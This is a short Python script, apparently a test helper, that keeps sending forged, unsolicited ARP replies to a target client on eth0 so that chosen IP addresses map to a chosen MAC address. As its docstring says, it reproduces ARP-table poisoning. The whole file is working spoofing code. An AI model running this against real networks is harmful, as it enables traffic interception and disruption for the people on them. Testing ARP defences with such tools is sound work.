#!/usr/bin/env python3
"""Sends the client ARP replies on eth0 that nobody asked for, every
INTERVAL_MS, until killed, as a host that poisons the client's ARP table
does:

  arp_unasked.py CLIENT_IP CLIENT_MAC INTERVAL_MS ADDRESS[=SENDER_MAC]...

For each ADDRESS a reply to the client's address and MAC address from
ADDRESS, with SENDER_MAC as its sender hardware address (this host's own
when none is given), whether the client asked or not. Prints READY once
the first round has left."""
import socket
import sys
import time

ETH_P_ARP = 0x0806


def mac(text):
    return bytes.fromhex(text.replace(":", "").replace("-", ""))


def main():
    client_ip = socket.inet_aton(sys.argv[1])
    client_mac = mac(sys.argv[2])
    interval = int(sys.argv[3]) / 1000.0
    sock = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(ETH_P_ARP))
    sock.bind(("eth0", ETH_P_ARP))
    own = sock.getsockname()[4][:6]
    frames = []
    for each in sys.argv[4:]:
        address, _, sender = each.partition("=")
        sender_mac = mac(sender) if sender else own
        arp = (bytes([0, 1, 8, 0, 6, 4, 0, 2]) + sender_mac + socket.inet_aton(address)
               + client_mac + client_ip)
        frames.append(client_mac + own + ETH_P_ARP.to_bytes(2, "big") + arp)
    announced = False
    next_round = time.monotonic()
    while True:
        for frame in frames:
            sock.send(frame)
        if not announced:
            announced = True
            print("READY", flush=True)
        next_round += interval
        time.sleep(max(0.0, next_round - time.monotonic()))


if __name__ == "__main__":
    main()
